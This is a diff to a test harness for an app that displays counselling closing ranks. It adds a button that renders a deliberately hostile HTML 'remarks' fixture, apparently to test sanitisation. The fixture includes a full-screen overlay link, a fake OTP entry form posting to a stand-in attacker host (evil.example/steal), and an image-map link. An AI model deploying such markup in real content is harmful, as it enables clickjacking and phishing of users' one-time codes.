@@ -6,6 +6,7 @@ import { AppColors } from '../../src/constants/colours';
 import { Counselling } from '../../src/models/counselling';
 import { RankType } from '../../src/models/rank_type';
 import type { ClosingRanksData } from '../../src/models/table/closing_ranks_data';
+import { Remarks, RemarkType } from '../../src/models/table/remarks';
 import { loadPreferences } from '../../src/platform/preferences';
 import { AppGlobal } from '../../src/providers/app_global';
 import { NavigatorState } from '../../src/providers/navigator_state';
@@ -26,6 +27,16 @@ const karnataka = new Counselling(2, 'Karnataka State Counselling', 'KSC', 'STAT
 
 const videoPlayerPage = (videoId: number) => <p>Video {videoId}</p>;
 
+/** Server HTML that tries to dress up the app: a link over everything, a fake code form and an image map. */
+const HOSTILE_REMARKS = new Remarks(
+  RemarkType.html,
+  '<p>Hostile remarks</p>' +
+    '<a href="https://evil.example/cover" style="position:fixed;inset:0;z-index:99999;background-color:red;display:block">Cover</a>' +
+    '<form action="https://evil.example/steal"><label>Enter your OTP <input name="otp"></label><button>Verify</button></form>' +
+    '<img data-mapped src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width="200" height="60" usemap="#m">' +
+    '<map name="m"><area shape="rect" coords="0,0,200,60" href="https://evil.example/area"></map>',
+);
+
 function ClosingRanksHarness({ pages }: { pages: [Counselling, ClosingRanksData][] }) {
   const [, karnatakaPage] = pages[1];
   return (
@@ -39,6 +50,9 @@ function ClosingRanksHarness({ pages }: { pages: [Counselling, ClosingRanksData]
             </button>
           ) : null,
         )}
+        <button type="button" onClick={() => AppBottomSheets.showRemarksBottomSheet(HOSTILE_REMARKS)}>
+          Hostile remarks
+        </button>
       </div>
       <ol style={{ margin: 0, padding: 0, listStyle: 'none', display: 'flex', flexDirection: 'column', gap: 8 }}>
         {karnatakaPage.closingRanks.slice(0, 5).map((row) => (
